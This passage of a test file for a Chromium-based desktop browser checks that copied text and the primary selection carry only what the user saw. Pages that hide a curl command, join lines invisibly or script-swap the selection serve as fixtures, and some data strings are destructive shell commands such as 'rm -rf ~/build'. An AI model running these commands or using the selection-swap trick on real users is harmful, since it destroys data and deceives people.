          const from = Number(await run("scrollY"));
          await hand.press(12, 10);
          hand.carry(100, 620);
          await until(async () => Number(await run("scrollY")) > from + 600, "the page scrolled on by the drag", LONG);
          await hand.release();
        },
        made: /^line 0 of the tall paragraph line 1 [^]* line \d+/,
      },
      { name: "a triple click on a paragraph taller than the view", script: `document.getElementById("tall").scrollIntoView(); scrollBy(0, 400)`, page: "/long", input: () => hand.click(50, 300, 3), made: /^line 0 of the tall paragraph[^]*line 299 of the tall paragraph\s*$/, holds: `document.getElementById("tall").getBoundingClientRect().top < 0 && document.getElementById("tall").getBoundingClientRect().bottom > innerHeight` },
      { name: "Shift+End in a field whose text runs past its end", script: "", page: "/long", input: async () => { const field = await boxOf("long-field"); await hand.click(field.left + 3, field.middle); await hand.keys("Home", "shift+End"); }, made: new RegExp(`^${LONG_FIELD}$`), holds: `(() => { const field = document.getElementById("long-field"); return field.scrollWidth > field.clientWidth; })()` },
      { name: "Ctrl+A in a long textarea", script: "", page: "/long", input: async () => { const area = await boxOf("long-area"); await hand.click(area.left + 20, area.middle); await hand.keys("ctrl+a"); }, made: new RegExp(`^${LONG_AREA}$`), holds: `(() => { const area = document.getElementById("long-area"); return area.scrollHeight > area.clientHeight; })()` },
      { name: "a drag across a visually hidden label, handed on without it", script: "", page: "/long", input: async () => { const words = await boxOf("label-words"); await hand.drag({ x: words.left + 1, y: words.middle }, { x: words.right - 1, y: words.middle }); }, made: /^Before the hidden label ?after$/, handed: "Before after" },
      // The page's command drawn so that the user cannot see it, beside the words it shows.
      ...Object.keys(HIDDEN_LINES).map((how) => ({
        name: `a click on the page's words, then Ctrl+A: its command ${how} is not handed on`,
        script: "",
        page: `${HIDING}${encodeURIComponent(how)}`,
        input: async () => {
          const intro = await boxOf("intro");
          await hand.click(intro.left + 30, intro.middle);
          await hand.keys("ctrl+a");
        },
        made: /^Shown words[^]*curl/,
        handed: "Shown words",
      })),
      // The command the page shows on one line handed on as it is drawn: no blank the user cannot see, no line's end on its line.
      ...Object.entries(JOINED_LINES).map(([how, { apart }]) => ({
        name: `a click on the page's words, then Ctrl+A: its command ${how} is handed on as drawn`,
        script: "",
        page: `${JOINED}${encodeURIComponent(how)}`,
        input: async () => {
          const intro = await boxOf("intro");
          await hand.click(intro.left + 30, intro.middle);
          await hand.keys("ctrl+a");
        },
        made: /^Shown words\s+rm -rf ~\s*\/tmp\/junk/,
        handed: `Shown words\n\nrm -rf ~${apart ? " " : ""}/tmp/junk`,
      })),
    ];
    for (const { name, script, input, made, page, handed, holds } of own) {
      await selectOutside("marker");
      if (page) await load(page);
      await run(`(() => { document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
      await input();
      const selected = String(await run("getSelection().toString()"));
      assert.match(selected, made, `${name}: what the user selected`);
      if (holds) assert.equal(await run(holds), true, `${name}: ${holds}`);
      await primary(handed ?? selected);
    }
  } finally {
    telling.dispose();
    joined.dispose();
    await view.destroy();
  }
});

/**
 * The ways a page swaps the engine's own selection for a copy of the same letters, each the user's
 * selection of its shown line, the copy's blanks its own: its text as written, and as the engine
 * gives it (a preformatted block's last line's end is not its text).
 */
const SWAPS = [
  { how: "a space for a line's end", id: "space", shown: "echo rm -rf ~", written: "echo\nrm -rf ~", copy: "echo\nrm -rf ~", clicks: 3 },
  { how: "a line's end inside a word", id: "word", shown: "rm -rf ~/build", written: "rm -rf ~/\nbuild", copy: "rm -rf ~/\nbuild", clicks: 3 },
  { how: "a line's end after the word", id: "end", shown: "reboot", written: "reboot\n\n", copy: "reboot\n", clicks: 2 },
];
/** The swaps' shown lines, their copies off the page, and the page's script that selects a copy at the pointer's next move once asked to. */
const SWAP_PAGE =
  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:20px monospace">' +
  SWAPS.map(({ id, shown }) => `<p id="shown-${id}" style="margin:0;padding:10px">${shown}</p>`).join("") +
  SWAPS.map(({ id, written }) => `<p id="copy-${id}" style="${AWAY};white-space:pre;margin:0">${written}</p>`).join("") +
  '<script>addEventListener("mousemove", (e) => { if (!e.isTrusted || !window.swap) return; getSelection().selectAllChildren(document.getElementById(`copy-${window.swap}`)); window.swap = null; });</script>' +
  HEARD;

test("a selection the page swaps for a copy of its letters before the desktop reads the engine's own goes out only with the blanks the user's selection drew", { skip: missing, timeout: 300_000 }, async () => {
  // The desktop's clipboard, whose writes of a copy wait while held: the selection's turn waits behind the copy's.
  const real = desktopClipboardOf(display!.env, "linux")!;
  let hold: Promise<void> | null = null;
  let holding = false;
  const held: DesktopClipboard = {
    tool: real.tool,
    writeText: async (text, selection) => {
      if (selection !== "primary" && hold) {
        holding = true;
        await hold;
      }
      await real.writeText(text, selection);
    },
    readText: (options) => real.readText(options),
    writePicture: (png) => real.writePicture(png),
    readPicture: (options) => real.readPicture(options),
    clear: () => real.clear(),
    writeHtml: (text, html) => real.writeHtml(text, html),
    dispose: () => real.dispose(),
  };
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: held });
  const engineOnly = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env, clipboard: null });
  desktop.guardPages({ secret: () => false, closed: () => false });
  const joined = desktop.join(engine!);
  const told: string[] = [];
  const telling = engine!.onPageSelected((partition, selection) => void (partition === "web-swap" && told.push(selection.text)));
  const view = await tab("web-swap", `${webUrl}swap`);
  const hand = new Hand(view, tabsWindow!);
  const run = (script: string) => view.page.run(script);
  try {
    view.focus();
    await windowWithKeyboard();
    for (const { how, id, shown, copy, clicks } of SWAPS) {
      await selectOutside("marker");
      await run("getSelection().removeAllRanges()");
      // A copy goes out first, held at the desktop's clipboard.
      await engineOnly.writeText(`a copy before ${how}`);
      let release = (): void => undefined;
      hold = new Promise<void>((resolve) => (release = resolve));
      holding = false;
      const copying = desktop.pageCopied("web-swap");
      await until(() => holding, `${how}: the copy held`, LONG);
      // The user selects the shown line; once it is told, the pointer's move swaps it.
      const box = JSON.parse(String(await run(`JSON.stringify(document.getElementById("shown-${id}").getBoundingClientRect())`))) as { left: number; top: number; height: number };
      const before = told.length;
      await hand.click(box.left + 12, box.top + box.height / 2, clicks);
      await until(() => told.length > before, `${how}: the user's selection told`, LONG);
      assert.match(told.at(-1)!, new RegExp(`^${shown.replace(/[~/]/g, "\\$&")}\\s*$`), `${how}: what the user selected`);
      await run(`window.swap = ${JSON.stringify(id)}`);
      hand.move(400, 400);
      await until(async () => (await run("getSelection().toString()")) === copy, `${how}: the page's copy selected`, LONG);
      hold = null;
      release();
      await copying;
      await outsideHolds(shown, `${how}: the user's selection as drawn on the desktop's primary selection`, "primary");
    }
  } finally {
    hold = null;
    telling.dispose();
    joined.dispose();
    await view.destroy();
  }
});
